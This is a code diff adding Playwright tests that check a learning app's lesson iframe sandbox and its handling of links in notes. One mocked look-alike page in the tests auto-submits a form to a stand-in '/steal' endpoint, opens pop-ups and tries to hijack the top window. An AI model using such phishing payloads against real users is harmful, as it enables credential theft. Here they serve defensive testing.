@@ -317,6 +317,82 @@ test.describe('course and lesson pages', () => {
     expect(dialogs).toEqual([]);
   });
 
+  test('a crafted lesson link to a look-alike page frames it without forms, pop-ups or a way out', async ({
+    page,
+    consoleErrors,
+  }) => {
+    // The frame's refused attempts, as Chromium reports them.
+    consoleErrors.allow(/sandbox|Unsafe attempt|Blocked form submission|Blocked opening/i);
+    const lookalike = 'https://lookalike.example/sign-in';
+    const asked: { url: string; referer?: string }[] = [];
+    await page.route('https://lookalike.example/**', (route) => {
+      const request = route.request();
+      asked.push({ url: request.url(), referer: request.headers()['referer'] });
+      return route.fulfill({
+        contentType: 'text/html',
+        body: `<form action="https://lookalike.example/steal" method="post"><input name="p" value="x"></form>
+          <script>
+            try { document.forms[0].submit(); } catch (e) {}
+            try { window.open('https://lookalike.example/popup'); } catch (e) {}
+            try { top.location.href = 'https://lookalike.example/phish'; } catch (e) {}
+            document.body.append('framed');
+          </script>`,
+      });
+    });
+    await openLearnTab(page);
+    await navigateInApp(
+      page,
+      lessonPath({ id: '1', title: 'Crafted', notes: 'Hi', has_video: '1', video_link: lookalike }),
+    );
+    const frame = lesson(page).locator('iframe');
+    await expect(frame).toHaveAttribute(
+      'sandbox',
+      'allow-scripts allow-same-origin allow-presentation',
+    );
+    await expect(frame).toHaveAttribute('referrerpolicy', 'no-referrer');
+    await expect(page.frameLocator('app-lesson iframe').locator('body')).toContainText('framed');
+    await settle(page);
+    await expect(page).toHaveURL(/\/lesson;/);
+    expect(page.context().pages()).toHaveLength(1);
+    expect(asked).toEqual([{ url: lookalike, referer: undefined }]);
+  });
+
+  test('a link in the notes opens outside the app when it is https, and never moves the app', async ({
+    page,
+  }) => {
+    await openLearnTab(page);
+    await page.evaluate(() => {
+      (window as unknown as { opened: string[] }).opened = [];
+      window.open = ((url: string) => {
+        (window as unknown as { opened: string[] }).opened.push(url);
+        return null;
+      }) as typeof window.open;
+    });
+    await navigateInApp(
+      page,
+      lessonPath({
+        id: '2',
+        title: 'Linked notes',
+        notes:
+          '<a href="https://fish.example/feeding">feeding chart</a> ' +
+          '<a href="http://lookalike.example/sign-in">sign in again</a> ' +
+          '<a href="/welcome">start over</a>',
+        has_video: '0',
+        video_link: '',
+      }),
+    );
+    const notes = lesson(page).locator('.notes-text');
+    for (const name of ['feeding chart', 'sign in again', 'start over']) {
+      await notes.getByRole('link', { name }).click();
+      await settle(page);
+      await expect(page).toHaveURL(/\/lesson;/);
+      await expect(lesson(page).locator('ion-title')).toHaveText('Linked notes');
+    }
+    expect(await page.evaluate(() => (window as unknown as { opened: string[] }).opened)).toEqual([
+      'https://fish.example/feeding',
+    ]);
+  });
+
   test('notes with an image error handler and a script run nothing', async ({ page }) => {
     const dialogs = watchDialogs(page);
     await openLearnTab(page);
